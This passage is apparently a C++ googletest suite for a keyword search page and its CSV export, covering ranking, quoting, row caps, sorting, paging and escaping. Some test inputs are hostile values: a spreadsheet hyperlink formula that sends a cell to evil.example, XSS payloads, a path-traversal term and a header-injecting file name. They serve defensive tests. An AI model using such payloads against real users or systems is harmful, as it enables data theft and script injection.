// The search page for people and its CSV download: the count of matches, the minimum count,
// rank order, RFC 4180 fields, the row cap, and a file name the term cannot break out of.

#include "TestSupport.h"

#include "service/src/http/SearchPage.h"
#include "service/src/http/Service.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <ostream>
#include <sstream>

using namespace tarvelo;
using namespace tarvelo::test;

namespace {

// The UTF-8 byte order mark that starts every CSV body checked here. Tests compare the first three
// bytes with it and then use substr(3), because Lines would otherwise leave the mark stuck to the
// first title.
const char kBom[] = "\xEF\xBB\xBF";

// The counts fall from row to row, so the order written here is also the rank order the tests
// expect. The comma and the inch mark force quoted CSV fields, the Cyrillic row has no form in
// Windows-1252, and "tea" is the row that no search for coffee may return. Six rows have a count
// of 100 or more, a number that the heading test relies on.
const Rows kRows = {{"coffee", 500},
                    {"coffee, black", 400},
                    {"coffee 12\" cup", 300},
                    {"decaf coffee", 200},
                    {"\xD0\xBA\xD0\xBE\xD1\x84\xD0\xB5 coffee", 150},
                    {"coffee shop", 100},
                    {"tea", 50}};

// Splits on CRLF alone and knows nothing of quoted fields, so a keyword with a line break inside
// it would come out as two lines. The ends are dropped and the CSV quoting stays, which is why
// expected lines are written with their quotes doubled.
std::vector<std::string> Lines(const std::string& csv) {
    std::vector<std::string> lines;
    std::size_t at = 0;
    // Each turn moves past the two bytes of the line end. For "a\r\nb\r\n" it takes "a" and goes
    // to 3, takes "b" and goes to 6, which is the size, so nothing is left over.
    for (std::size_t end; (end = csv.find("\r\n", at)) != std::string::npos; at = end + 2)
        lines.push_back(csv.substr(at, end - at));
    // EXPECT and not ASSERT, since a fatal googletest assertion can only stand in a function that
    // returns void. Text after the last CRLF is reported here but is not added to the lines.
    EXPECT_EQ(at, csv.size()) << "every line ends in CRLF";
    return lines;
}

// Runs each query through Handle as a browser would send it and compares the whole file, so a
// missing row, an extra row or a wrong order all fail.
TEST(SearchPage, CsvHoldsEveryMatchInRankOrder) {
    CScratch scratch;
    CSuggestService service(MakeInventory(scratch, kRows), CCodePage("1252"));
    // Queries are form encoded: "+" is a space and %22 a double quote. The minimum is inclusive,
    // as min=200 still lists "decaf coffee" with its 200. A search without matches, or one with
    // only an excluded word, gives the title line alone and still status 200.
    const struct {
        std::string query;
        std::vector<std::string> lines;
    } cases[] = {
        {"q=coffee",
         {"Keyword,Count", "coffee,500", "\"coffee, black\",400", "\"coffee 12\"\" cup\",300",
          "decaf coffee,200", "\xD0\xBA\xD0\xBE\xD1\x84\xD0\xB5 coffee,150", "coffee shop,100"}},
        {"q=coffee&min=200",
         {"Keyword,Count", "coffee,500", "\"coffee, black\",400", "\"coffee 12\"\" cup\",300",
          "decaf coffee,200"}},
        {"q=coffee+-decaf&min=150",
         {"Keyword,Count", "coffee,500", "\"coffee, black\",400", "\"coffee 12\"\" cup\",300",
          "\xD0\xBA\xD0\xBE\xD1\x84\xD0\xB5 coffee,150"}},
        {"q=%22coffee+shop%22", {"Keyword,Count", "coffee shop,100"}},
        {"q=-coffee", {"Keyword,Count"}},
        {"q=coffee&min=501", {"Keyword,Count"}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.query);
        const SAnswer answer = service.Handle("GET", "/search.csv?" + c.query);
        ASSERT_EQ(answer.status, 200) << answer.body;
        EXPECT_EQ(answer.contentType, "text/csv; charset=utf-8");
        // Must be fatal: the next line calls substr(3), which throws on a body shorter than three
        // bytes.
        ASSERT_EQ(answer.body.compare(0, 3, kBom), 0);
        EXPECT_EQ(Lines(answer.body.substr(3)), c.lines);
    }
}

// Fills the inventory with five matches more than the cap, so that the file is cut while the page
// says that there are more.
TEST(SearchPage, CsvStopsAtItsRowCapAndThePageSaysSo) {
    Rows many;
    // Counts fall by one from 1,000,000, so rank order is the order of i and the place of the cut
    // can be worked out: the last row kept is i = 99999 with 1000000 - 99999 = 900001. The
    // literals below therefore hold for a cap of 100,000 and change with kMaxCsvRows.
    for (std::size_t i = 0; i < kMaxCsvRows + 5; ++i)
        many.push_back({"shoe " + std::to_string(i), 1000000 - static_cast<long long>(i)});
    CScratch scratch;
    CSuggestService service(MakeInventory(scratch, many), CCodePage("1252"));
    const std::string csv = service.Handle("GET", "/search.csv?q=shoe").body;
    const std::vector<std::string> lines = Lines(csv.substr(3));
    // One line more than the cap, for the titles. Fatal, because lines[1] and lines.back() are
    // read next.
    ASSERT_EQ(lines.size(), kMaxCsvRows + 1);
    EXPECT_EQ(lines[1], "shoe 0,1000000");
    EXPECT_EQ(lines.back(), "shoe 99999,900001");
    const std::string page = service.Handle("GET", "/search?q=shoe").body;
    EXPECT_NE(page.find("More than 100,000 keywords match."), std::string::npos);
    // The counts from 1,000,000 down to 999,996 are five rows, well below the cap, so the page
    // gives the exact number instead of "More than".
    EXPECT_NE(service.Handle("GET", "/search?q=shoe&min=999996")
                  .body.find("5 keywords match with a count of at least 999,996."),
              std::string::npos);
}

// Checks one search with an excluded word and a minimum: what the page counts, how it fills the
// form again, and how it writes the download link.
TEST(SearchPage, PageCountsMatchesAndLinksTheCsv) {
    CScratch scratch;
    CSuggestService service(MakeInventory(scratch, kRows), CCodePage("1252"));
    const SAnswer answer = service.Handle("GET", "/search?q=coffee+-decaf&min=150");
    ASSERT_EQ(answer.status, 200);
    const std::string& page = answer.body;
    // Of the six coffee rows, "decaf coffee" goes out by the excluded word and "coffee shop" by
    // its 100, which leaves 500, 400, 300 and 150.
    EXPECT_NE(page.find("4 keywords match with a count of at least 150."), std::string::npos);
    // The link is encoded twice over: the term for the address, so its space is %20, and then the
    // whole address for the HTML attribute, so "&" is "&amp;".
    EXPECT_NE(page.find("<a href=\"/search.csv?q=coffee%20-decaf&amp;min=150\" download>Download "
                        "CSV</a>"),
              std::string::npos);
    EXPECT_NE(page.find("name=\"min\" size=\"8\" value=\"150\""), std::string::npos);
    EXPECT_NE(page.find("value=\"coffee -decaf\""), std::string::npos);
    EXPECT_NE(page.find("coffee 12&quot; cup"), std::string::npos);
    // The page is UTF-8 though the service is served in Windows-1252, which has no Cyrillic.
    EXPECT_NE(page.find("<td>\xD0\xBA\xD0\xBE\xD1\x84\xD0\xB5 coffee</td>"), std::string::npos);
    // Looks from the table onwards, since it is the result rows that must not hold the excluded
    // keyword.
    EXPECT_EQ(page.find("decaf coffee", page.find("<table")), std::string::npos);
    EXPECT_NE(service.Handle("GET", "/search?q=tulip").body.find("0 keywords match."),
              std::string::npos);
}

// Sets the status for each kind of input that cannot be searched, and shows where the page and the
// download differ: an unusable count is 200 on the page, which has a form to show it in, but 400
// for the download.
TEST(SearchPage, BadSearchesAreAnsweredPlainly) {
    CScratch scratch;
    CSuggestService service(MakeInventory(scratch, kRows), CCodePage("1252"));
    // A broken percent escape is 400 on the page too, unlike a count that decodes well but is no
    // number. "+++" decodes to blanks and is redirected just like an empty term. An empty min
    // means no minimum, and the order of the parameters does not matter.
    const std::pair<std::string, int> cases[] = {
        {"/search?q=coffee&min=abc",
         200}, // the page says so (ABadCountIsSaidOnThePageWithTheFormAsTyped)
        {"/search.csv?q=coffee&min=-5", 400},
        {"/search.csv?q=coffee&min=abc", 400},
        {"/search?q=coffee&min=%2", 400},
        {"/search?q=%3Cb%3E", 400},
        {"/search.csv?q=a%0Ab", 400},
        {"/search?q=" + std::string(201, 'a'), 414},
        {"/search?q=", 303},
        {"/search.csv?q=+++", 303},
        {"/search?q=coffee&min=", 200},
        {"/search?min=3&q=coffee", 200},
    };
    for (const auto& [target, status] : cases) {
        const SAnswer answer = service.Handle("GET", target);
        EXPECT_EQ(answer.status, status) << target.substr(0, 60);
        // A disposition is expected only for a download that succeeds; rfind with position 0 tests
        // whether the target starts with "/search?". In this list the right side is true for each
        // case, so a /search.csv case with status 200 would be the first to expect a file name.
        EXPECT_EQ(answer.disposition.empty(), status != 200 || target.rfind("/search?", 0) == 0)
            << target.substr(0, 60);
    }
}

// Calls CsvFileName directly for the naming rules, then sends one hostile term through Handle to
// see the name in the finished header value.
TEST(SearchPage, FileNameCarriesNothingButLettersDigitsAndDashes) {
    // Letters become lower case, each run of other bytes becomes one dash, and no dash is left at
    // the end or doubled after "keywords-". In the fourth term the quote, semicolon and space make
    // one dash, "=" and "." one each. Bytes outside ASCII count as other bytes, so a term made of
    // them alone leaves plain "keywords.csv".
    const std::pair<const char*, const char*> names[] = {
        {"coffee -decaf", "keywords-coffee-decaf.csv"},
        {"\"Coffee Shop\"", "keywords-coffee-shop.csv"},
        {"../../etc/passwd", "keywords-etc-passwd.csv"},
        {"a\"; filename=x.exe", "keywords-a-filename-x-exe.csv"},
        {"caf\xC3\xA9", "keywords-caf.csv"},
        {"\xD0\xBA\xD0\xBE\xD1\x84\xD0\xB5", "keywords.csv"},
        {"*", "keywords.csv"},
    };
    for (const auto& [term, name] : names)
        EXPECT_EQ(CsvFileName(term), name) << term;
    // The part made from the term is cut at 60 characters, however long the term is.
    const std::string longName = CsvFileName(std::string(300, 'x'));
    EXPECT_EQ(longName, "keywords-" + std::string(60, 'x') + ".csv");

    CScratch scratch;
    CSuggestService service(MakeInventory(scratch, kRows), CCodePage("1252"));
    EXPECT_EQ(service.Handle("GET", "/search.csv?q=..%2F..%2Fcoffee%22%3B+x%3D%22%5C").disposition,
              "attachment; filename=\"keywords-coffee-x.csv\"; "
              "filename*=UTF-8''keywords-coffee-x.csv");
}

// Keywords a spreadsheet would take for formulas (Search Console queries are typed by anyone)
// get a leading "'" in the download, and the service's own import reads it back off: the
// download imported again gives exactly the keywords it lists, also those that really begin
// with "'".
TEST(SearchPage, CsvCellsAreNoFormulasAndImportBackAsTheyWere) {
    // The apostrophe goes before a keyword that starts with a formula sign, and also before one
    // that has apostrophes and then such a sign. Without the second rule "'=coffee" would be
    // written unchanged and come back from the import as "=coffee". "'quoted coffee" needs none,
    // as no formula sign follows its apostrophe. CSV quoting is applied after the apostrophe,
    // which therefore stands inside the quotes in the first line.
    const std::pair<std::string, std::string> keywords[] = {
        // keyword, its line in the file
        {"=hyperlink(\"http://evil.example/?\"&a1,\"coffee\")",
         "\"'=hyperlink(\"\"http://evil.example/?\"\"&a1,\"\"coffee\"\")\",9"},
        {"@cmd(1) coffee", "'@cmd(1) coffee,8"},
        {"+1 coffee", "'+1 coffee,7"},
        {"-5 coffee", "'-5 coffee,6"},
        {"'=coffee", "''=coffee,5"},
        {"''+ coffee", "'''+ coffee,4"},
        {"'quoted coffee", "'quoted coffee,3"},
        {"coffee =x", "coffee =x,2"},
        {"coffee", "coffee,1"},
    };
    CScratch scratch;
    // Starts with an empty inventory and adds the keywords directly, so that they are stored
    // exactly as listed, without passing through the import whose reading is tested below.
    const std::string db = MakeInventory(scratch, {});
    std::int64_t count = 0;
    // Goes backwards with a rising count: the last keyword gets 1 and the first gets 9. The list
    // is then in rank order from the top, and the counts agree with the ones written into the
    // expected lines.
    for (auto it = std::rbegin(keywords); it != std::rend(keywords); ++it)
        InsertDirectly(db, it->first, ++count);
    CSuggestService service(db, CCodePage("1252"));
    const std::string csv = service.Handle("GET", "/search.csv?q=coffee").body;
    std::vector<std::string> lines = {"Keyword,Count"};
    for (const auto& keyword : keywords)
        lines.push_back(keyword.second);
    EXPECT_EQ(Lines(csv.substr(3)), lines);

    SImportOptions options;
    options.progress = SImportOptions::EProgress::Never;
    const std::string again = scratch.Path("again.db");
    // The body is written to disk whole, with its byte order mark and title line, so the import
    // has to deal with both as it would with a file saved by a user.
    ImportFiles(again, {scratch.Write("keywords-coffee.csv", csv)}, options, nullptr);
    EXPECT_EQ(StoredRows(again), StoredRows(db));
}

// A phrase's walk stops after kMaxWalkTurnedDown candidates with its words but not the phrase.
// The page and the CSV file say so, also when every match lies past the stop; the CSV says it
// on its first line, which the service's own import skips as a title line.
TEST(SearchPage, AWalkCutShortSaysSoOnThePageAndInTheCsv) {
    // Builds three layers by count: 50 keywords with the phrase "ra rb" at the top, then
    // kMaxWalkTurnedDown keywords with both words but neither phrase, and at the bottom 50 matches
    // for each of the two phrases. The bottom layer lies beyond the stop for both searches.
    Rows rows;
    for (int i = 0; i < 50; ++i)
        rows.push_back({"ra rb top" + std::to_string(i), 10000000 - i});
    // A number between the words keeps these rows from matching either phrase, while both words
    // are there, so each one counts as turned down. Their counts lie below the top layer and far
    // above the bottom one, which places them between the two in rank order.
    for (std::size_t i = 0; i < kMaxWalkTurnedDown; ++i)
        rows.push_back({"rb " + std::to_string(i) + " ra", 5000000 - static_cast<long long>(i)});
    for (int i = 0; i < 50; ++i) {
        rows.push_back({"ra rb low" + std::to_string(i), 100 - i});
        rows.push_back({"rb ra low" + std::to_string(i), 100 - i});
    }
    CScratch scratch;
    CSuggestService service(MakeInventory(scratch, rows), CCodePage("1252"));
    const std::string note = "The search stopped after 100,000 keywords that have the words of a "
                             "phrase but not the phrase, so keywords ranked below them may match "
                             "too.";
    // For "ra rb" the 50 top rows are found before the walk is used up in the middle layer. For
    // "rb ra" those top rows are themselves turned down, so the stop comes 50 rows earlier and
    // nothing is found, though 50 matches exist further down.
    const struct {
        const char* query;
        std::string says;
        std::size_t rows;
    } cases[] = {
        {"q=%22ra+rb%22", "At least 50 keywords match. " + note, 50},
        {"q=%22rb+ra%22", "No keyword found before the search stopped. " + note, 0},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.query);
        const SAnswer page = service.Handle("GET", std::string("/search?") + c.query);
        ASSERT_EQ(page.status, 200);
        EXPECT_NE(page.body.find(c.says), std::string::npos) << page.body.substr(0, 2000);
        const SAnswer csv = service.Handle("GET", std::string("/search.csv?") + c.query);
        const std::vector<std::string> lines = Lines(csv.body.substr(3));
        // Two lines come before the rows: the note and the titles.
        ASSERT_EQ(lines.size(), c.rows + 2);
        // The note contains a comma, so it has to be a quoted field; otherwise the import would
        // see two columns in that line.
        EXPECT_EQ(lines[0], "\"Incomplete list: " + note + "\"");
        EXPECT_EQ(lines[1], "Keyword,Count");
        // A file without keywords has nothing to bring back. As the other case is the only one to
        // go on, "again.db" is written once and the count after the import is that of this file
        // alone.
        if (c.rows == 0)
            continue;
        SImportOptions options;
        options.progress = SImportOptions::EProgress::Never;
        const SImportResult result = ImportFiles(
            scratch.Path("again.db"), {scratch.Write("cut.csv", csv.body)}, options, nullptr);
        EXPECT_EQ(result.keywordsAfter, static_cast<std::int64_t>(c.rows));
        EXPECT_EQ(result.files.at(0).headerLine, 2);
    }
    // A walk that is not cut short says nothing of it.
    EXPECT_EQ(service.Handle("GET", "/search.csv?q=top7").body,
              std::string(kBom) + "Keyword,Count\r\nra rb top7,9999993\r\n");
}

// The pages made for browsers write every keyword, term and text as HTML text, whatever the
// inventory holds (here keywords written into it with SQLite, past every check of an import).
TEST(SearchPage, BrowserPagesEscapeEveryCell) {
    CScratch scratch;
    const std::string db = MakeInventory(scratch, {{"coffee shop", 5}});
    InsertDirectly(db, "coffee <img src=x onerror=alert(1)>", 100);
    InsertDirectly(db, "coffee \"><script>alert(2)</script>", 200);
    // The same inventory is served in both code pages, because escaping must not depend on the
    // encoding the service was started with.
    for (const char* codePage : {"1252", "UTF-8"}) {
        CSuggestService service(db, CCodePage(codePage));
        for (const std::string target :
             {"/search?q=coffee", "/search?q=coffee+-shop&min=1", "/search?q=%22coffee+img%22",
              "/search?q=coffee*", "/", "/help", "/about", "/nowhere%3Cimg%3E",
              "/search?q=%26lt%3Bimg%22"}) {
            const SAnswer answer = service.Handle("GET", target);
            SCOPED_TRACE(std::string(codePage) + " " + target);
            // The test looks for the bare tag openings anywhere in the page. It thus also demands
            // that these pages have no image or script element of their own; adding one would fail
            // here even with every keyword escaped.
            EXPECT_EQ(answer.body.find("<img"), std::string::npos);
            EXPECT_EQ(answer.body.find("<script"), std::string::npos);
        }
        const std::string page = service.Handle("GET", "/search?q=coffee").body;
        // The absence of tags would also hold if the keywords were dropped from the page, so the
        // escaped text itself must be found.
        EXPECT_NE(page.find("coffee &lt;img src=x onerror=alert(1)&gt;"), std::string::npos);
        EXPECT_NE(page.find("coffee &quot;&gt;&lt;script&gt;alert(2)&lt;/script&gt;"),
                  std::string::npos);
    }
}

// The rows of a search page's table: rank, keyword (its text, without the link) and count.
struct SShownRow {
    std::size_t rank;
    std::string keyword;
    std::int64_t count;
    // EXPECT_EQ on two vectors of rows needs this comparison; all three fields count, so a right
    // row with a wrong rank fails.
    bool operator==(const SShownRow& other) const {
        return rank == other.rank && keyword == other.keyword && count == other.count;
    }
};
// Lets googletest print a row in words when a comparison fails. It must stay in the namespace of
// SShownRow, where argument-dependent lookup finds it.
std::ostream& operator<<(std::ostream& out, const SShownRow& row) {
    return out << row.rank << " " << row.keyword << " " << row.count;
}

// Returns the text between the next "from" at or after "at" and the "to" that follows, and leaves
// "at" on that "to", so that repeated calls move forward through the page. In "<td>7</td>" with at
// = 0 the text starts at 4, "at" becomes 5 and the result is "7". Both markers have to be present
// beyond "at", as a failed search is not handled.
std::string Between(const std::string& text, const std::string& from, const std::string& to,
                    std::size_t& at) {
    const std::size_t start = text.find(from, at) + from.size();
    at = text.find(to, start);
    return text.substr(start, at - start);
}

// Reads each row with three calls that share "at", so they have to stay in the order of the cells:
// rank, keyword, count. Keywords are returned as the page writes them, with HTML escapes left in.
std::vector<SShownRow> ShownRows(const std::string& page) {
    std::vector<SShownRow> rows;
    // The rank and count cells have the same class, so the row tag is part of the marker; without
    // it a count would be taken for the start of a row.
    const std::string rowStart = "<tr><td class=\"n\">";
    for (std::size_t at = page.find(rowStart); at != std::string::npos;
         at = page.find(rowStart, at)) {
        SShownRow row;
        row.rank = std::stoul(Between(page, rowStart, "</td>", at));
        std::string keyword = Between(page, "<td>", "</td>", at);
        // Drops the link around a keyword. The 5 is the ">" that ends the opening tag plus the
        // four characters of "</a>": in <a href="x">pen</a> the ">" is at 11 and the length 19, so
        // 19 - 11 - 5 = 3 characters remain. A keyword cannot imitate the link, as its own "<" is
        // written as "&lt;".
        if (keyword.rfind("<a ", 0) == 0)
            keyword = keyword.substr(keyword.find('>') + 1, keyword.size() - keyword.find('>') - 5);
        row.keyword = keyword;
        std::string count = Between(page, "<td class=\"n\">", "</td>", at);
        // The thousands separators must go first, since std::stoll stops at the first character
        // that is no digit and would read "1,000" as 1.
        count.erase(std::remove(count.begin(), count.end(), ','), count.end());
        row.count = std::stoll(count);
        rows.push_back(row);
    }
    return rows;
}

bool Has(const std::string& page, const std::string& part) {
    return page.find(part) != std::string::npos;
}

// Counts sort as numbers (9 < 10 < 100 < 1,000, which as text would be 10 < 100 < 1,000 < 9),
// keywords by their bytes, and each row keeps its rank; rows equal in the column stay in rank
// order whichever the direction.
TEST(SearchPage, SortsAllMatchesOnTheServer) {
    // "pen red" comes before "pen green" here though both have 100, yet green is expected at rank
    // 2: equal counts are ranked by keyword, not by the order they were stored. "pencil" has the
    // highest count and must not appear, because the term matches whole words.
    const Rows rows = {{"pen blue", 1000}, {"pen red", 100}, {"pen green", 100},
                       {"pen", 10},        {"pen zebra", 9}, {"pencil", 5000}};
    CScratch scratch;
    CSuggestService service(MakeInventory(scratch, rows), CCodePage("1252"));
    const struct {
        std::string query;
        std::vector<SShownRow> rows;
    } cases[] = {
        {"",
         {{1, "pen blue", 1000},
          {2, "pen green", 100},
          {3, "pen red", 100},
          {4, "pen", 10},
          {5, "pen zebra", 9}}},
        {"&sort=rank&dir=desc",
         {{5, "pen zebra", 9},
          {4, "pen", 10},
          {3, "pen red", 100},
          {2, "pen green", 100},
          {1, "pen blue", 1000}}},
        {"&sort=count",
         {{5, "pen zebra", 9},
          {4, "pen", 10},
          {2, "pen green", 100},
          {3, "pen red", 100},
          {1, "pen blue", 1000}}},
        {"&sort=count&dir=desc",
         {{1, "pen blue", 1000},
          {2, "pen green", 100},
          {3, "pen red", 100},
          {4, "pen", 10},
          {5, "pen zebra", 9}}},
        {"&sort=keyword",
         {{4, "pen", 10},
          {1, "pen blue", 1000},
          {2, "pen green", 100},
          {3, "pen red", 100},
          {5, "pen zebra", 9}}},
        {"&sort=keyword&dir=desc",
         {{5, "pen zebra", 9},
          {3, "pen red", 100},
          {2, "pen green", 100},
          {1, "pen blue", 1000},
          {4, "pen", 10}}},
        // Ranks are among the matches within the counts.
        {"&sort=count&min=10&max=100",
         {{3, "pen", 10}, {1, "pen green", 100}, {2, "pen red", 100}}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.query);
        // The view is appended straight after the term, so each non-empty case has to begin with
        // "&".
        const SAnswer page = service.Handle("GET", "/search?q=pen" + c.query);
        ASSERT_EQ(page.status, 200);
        EXPECT_EQ(ShownRows(page.body), c.rows);
        // The download has the same rows in the same order.
        std::vector<std::string> lines = {"Keyword,Count"};
        // Builds the expected file from the same rows as the table. Joining with a comma is enough
        // only because none of these keywords needs quoting; the counts go in without separators,
        // unlike on the page.
        for (const SShownRow& row : c.rows)
            lines.push_back(row.keyword + "," + std::to_string(row.count));
        EXPECT_EQ(Lines(service.Handle("GET", "/search.csv?q=pen" + c.query).body.substr(3)),
                  lines);
    }
}

// The heading of the column sorted by has the arrow and aria-sort, and links to the reverse
// order; the others link to their column, ascending, on the first page. Every link keeps the
// form's values as typed.
TEST(SearchPage, HeadingsShowTheSortAndLinkToTheNext) {
    CScratch scratch;
    CSuggestService service(MakeInventory(scratch, kRows), CCodePage("1252"));
    // The same three values twice: as sent, and as each link must repeat them, with "&" escaped
    // for HTML. The comma in the maximum stays %2C in both, since links repeat the typed text and
    // not the number read from it.
    const std::string form = "q=coffee&min=100&max=1%2C000";
    const std::string keep = "/search?q=coffee&amp;min=100&amp;max=1%2C000";
    const std::string up = " <span aria-hidden=\"true\">&#9650;</span>";
    const std::string down = " <span aria-hidden=\"true\">&#9660;</span>";
    // Defaults are left out of links: "#" leads back to rank order with no sort or dir at all, and
    // the reverse of a descending column is its link without dir. The second case asks for page 2
    // and expects no heading to pass it on.
    const struct {
        std::string view;
        std::vector<std::string> headings; // #, Keyword, Count
    } cases[] = {
        {"",
         {"<th aria-sort=\"ascending\"><a href=\"" + keep + "&amp;dir=desc\">#" + up + "</a>",
          "<th><a href=\"" + keep + "&amp;sort=keyword\">Keyword</a>",
          "<th><a href=\"" + keep + "&amp;sort=count\">Count</a>"}},
        {"&sort=count&page=2",
         {"<th><a href=\"" + keep + "\">#</a>",
          "<th><a href=\"" + keep + "&amp;sort=keyword\">Keyword</a>",
          "<th aria-sort=\"ascending\"><a href=\"" + keep + "&amp;sort=count&amp;dir=desc\">Count" +
              up + "</a>"}},
        {"&sort=count&dir=desc",
         {"<th><a href=\"" + keep + "\">#</a>",
          "<th><a href=\"" + keep + "&amp;sort=keyword\">Keyword</a>",
          "<th aria-sort=\"descending\"><a href=\"" + keep + "&amp;sort=count\">Count" + down +
              "</a>"}},
        {"&sort=keyword&dir=desc",
         {"<th><a href=\"" + keep + "\">#</a>",
          "<th aria-sort=\"descending\"><a href=\"" + keep + "&amp;sort=keyword\">Keyword" + down +
              "</a>",
          "<th><a href=\"" + keep + "&amp;sort=count\">Count</a>"}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.view);
        const std::string page = service.Handle("GET", "/search?" + form + c.view).body;
        // The number of matches does not depend on the view, so it is the same for the case that
        // asks for a page these six matches do not reach.
        EXPECT_TRUE(Has(page, "6 keywords match with a count from 100 to 1,000.")) << page;
        for (const std::string& heading : c.headings)
            EXPECT_TRUE(Has(page, heading)) << heading;
        // E2 is the first byte of both arrows in UTF-8, so a count of zero shows that they are
        // written as character references only. The check covers the whole page; it works because
        // the Cyrillic keyword in kRows has no such byte.
        EXPECT_EQ(std::count(page.begin(), page.end(), '\xE2'), 0) << "no arrow left as text";
    }
}

// The form after a search holds what was typed, the sort goes with the next search (the page
// not), and the download and the link to the term as typed keep it all.
TEST(SearchPage, TheFormAndEveryLinkKeepTheSearch) {
    CScratch scratch;
    CSuggestService service(MakeInventory(scratch, kRows), CCodePage("1252"));
    // The minimum has blanks around it and a no-break space as its separator. The form must drop
    // the blanks but keep the separator, while the sentence shows the number that was read, 1,000.
    const std::string page =
        service
            .Handle("GET", "/search?q=cofee&min=+1%C2%A0000+&max=&questions=1&sort=keyword&"
                           "dir=desc&page=1")
            .body;
    // The literal with the no-break space is split because a hex escape takes in every hex digit
    // after it, and the zeros would become part of it.
    for (const std::string part : {
             "<input name=\"q\" size=\"40\" value=\"cofee\"",
             "<input name=\"min\" size=\"8\" value=\"1\xC2\xA0"
             "000\"",
             "<input name=\"max\" size=\"8\" value=\"\"",
             "name=\"questions\" value=\"1\" checked>",
             "<input type=\"hidden\" name=\"sort\" value=\"keyword\">"
             "<input type=\"hidden\" name=\"dir\" value=\"desc\">",
             "0 keywords match with a count of at least 1,000.",
         })
        EXPECT_TRUE(Has(page, part)) << part << "\n" << page;
    EXPECT_FALSE(Has(page, "name=\"page\""));
    // The first form a browser gets, and those of its error pages, take both counts.
    for (const char* target : {"/", "/search?q=%3Cb%3E"})
        EXPECT_TRUE(Has(service.Handle("GET", target).body,
                        "Minimum count <input name=\"min\" size=\"8\"> Maximum count <input "
                        "name=\"max\" size=\"8\">"))
            << target;
    // The misspelt term finds coffee here, so the download link has the corrected term, while the
    // link to the term as typed keeps "cofee" and adds verbatim=1. Of the two minimums the later
    // one counts: the unusable "1,50" causes no complaint and is not in the links.
    const std::string corrected =
        service.Handle("GET", "/search?q=cofee&min=1%2C50&min=150&sort=count").body;
    for (const std::string part : {
             "href=\"/search?q=cofee&amp;min=150&amp;sort=count&amp;verbatim=1\"",
             "href=\"/search.csv?q=coffee&amp;min=150&amp;sort=count\" download",
         })
        EXPECT_TRUE(Has(corrected, part)) << part << "\n" << corrected;
}

// A count the page cannot use gets the page back with the form as typed, one sentence and no
// results; the download, which has no form, answers 400 with the sentence.
TEST(SearchPage, ABadCountIsSaidOnThePageWithTheFormAsTyped) {
    CScratch scratch;
    CSuggestService service(MakeInventory(scratch, kRows), CCodePage("1252"));
    // Each query holds one problem. With min=500 and max=1,00 the good minimum does not hide the
    // bad maximum, and in the last case both numbers are fine alone but cannot hold together. The
    // typed text is checked in the field and in the sentence, which escape it separately from the
    // curly quotes around it.
    const struct {
        std::string query;
        std::string typed; // the field's value attribute as the page writes it
        std::string says;
    } cases[] = {
        {"min=abc", "name=\"min\" size=\"8\" value=\"abc\"",
         "The minimum count \xE2\x80\x9C"
         "abc\xE2\x80\x9D is not a whole number"},
        {"min=1%2C5", "value=\"1,5\"",
         "\xE2\x80\x9C"
         "1,5\xE2\x80\x9D is not a whole number"},
        {"max=-3", "name=\"max\" size=\"8\" value=\"-3\"", "is below zero"},
        {"min=%22%3E%3Cb%3E", "value=\"&quot;&gt;&lt;b&gt;\"", "\xE2\x80\x9C&quot;&gt;&lt;b&gt;"},
        {"min=" + std::string(30, '9'), "value=\"" + std::string(30, '9') + "\"",
         "has more than 18 digits."},
        {"min=500&max=1%2C00", "value=\"1,00\"", "The maximum count"},
        {"min=5%2C000&max=100", "value=\"5,000\"",
         "The minimum count 5,000 is above the maximum count 100: no keyword can have both."},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.query);
        const SAnswer page = service.Handle("GET", "/search?q=coffee&sort=count&" + c.query);
        ASSERT_EQ(page.status, 200);
        EXPECT_TRUE(Has(page.body, "<p class=\"problem\" role=\"alert\">")) << page.body;
        EXPECT_TRUE(Has(page.body, c.says)) << page.body;
        EXPECT_TRUE(Has(page.body, c.typed)) << page.body;
        EXPECT_TRUE(Has(page.body, "value=\"coffee\""));
        // The sort has to survive the mistake, so that the corrected form searches in the same
        // order.
        EXPECT_TRUE(Has(page.body, "<input type=\"hidden\" name=\"sort\" value=\"count\">"));
        // No table and no line with a number of matches: an unusable count must not be dropped in
        // silence and the search run without it.
        EXPECT_FALSE(Has(page.body, "<table"));
        EXPECT_FALSE(Has(page.body, "keywords match"));
        EXPECT_FALSE(Has(page.body, "<b>"));
        const SAnswer csv = service.Handle("GET", "/search.csv?q=coffee&" + c.query);
        EXPECT_EQ(csv.status, 400);
        // Without a disposition the error text is not offered to the browser as a keyword file.
        EXPECT_TRUE(csv.disposition.empty());
    }
}

// 200 rows a page through all matches: the line above the table, the ranks, the pager's links
// (kept view, rel=prev/next) at the first, a middle and the last page, and a page past the end.
TEST(SearchPage, PagesThroughAllMatches) {
    Rows rows;
    for (int i = 0; i < 450; ++i)
        rows.push_back({"lamp " + std::to_string(i), 100000 - i});
    CScratch scratch;
    CSuggestService service(MakeInventory(scratch, rows), CCodePage("1252"));
    const std::string base = "/search?q=lamp&amp;sort=count&amp;dir=desc";
    // 450 matches make pages of 200, 200 and 50. Page 1 has no page parameter in links, so
    // "Previous" on page 2 is the bare base. Page 4 shows page 3 again with a notice, while page=0
    // is treated as page 1 and has none.
    const struct {
        std::string page;
        std::string range;
        std::size_t firstRank, shown;
        std::string prev, next; // empty: no such link
        bool pastEnd;
    } cases[] = {
        {"", "Keywords 1&ndash;200 of 450", 1, 200, "", base + "&amp;page=2", false},
        {"&page=1", "Keywords 1&ndash;200 of 450", 1, 200, "", base + "&amp;page=2", false},
        {"&page=2", "Keywords 201&ndash;400 of 450", 201, 200, base, base + "&amp;page=3", false},
        {"&page=3", "Keywords 401&ndash;450 of 450", 401, 50, base + "&amp;page=2", "", false},
        {"&page=4", "Keywords 401&ndash;450 of 450", 401, 50, base + "&amp;page=2", "", true},
        {"&page=0", "Keywords 1&ndash;200 of 450", 1, 200, "", base + "&amp;page=2", false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.page);
        const std::string page =
            service.Handle("GET", "/search?q=lamp&sort=count&dir=desc" + c.page).body;
        EXPECT_TRUE(Has(page, "<p class=\"range\">" + c.range + "</p>")) << page.substr(0, 3000);
        const std::vector<SShownRow> shown = ShownRows(page);
        ASSERT_EQ(shown.size(), c.shown);
        // Sorting by falling count is the same as rank order here, as the counts are all
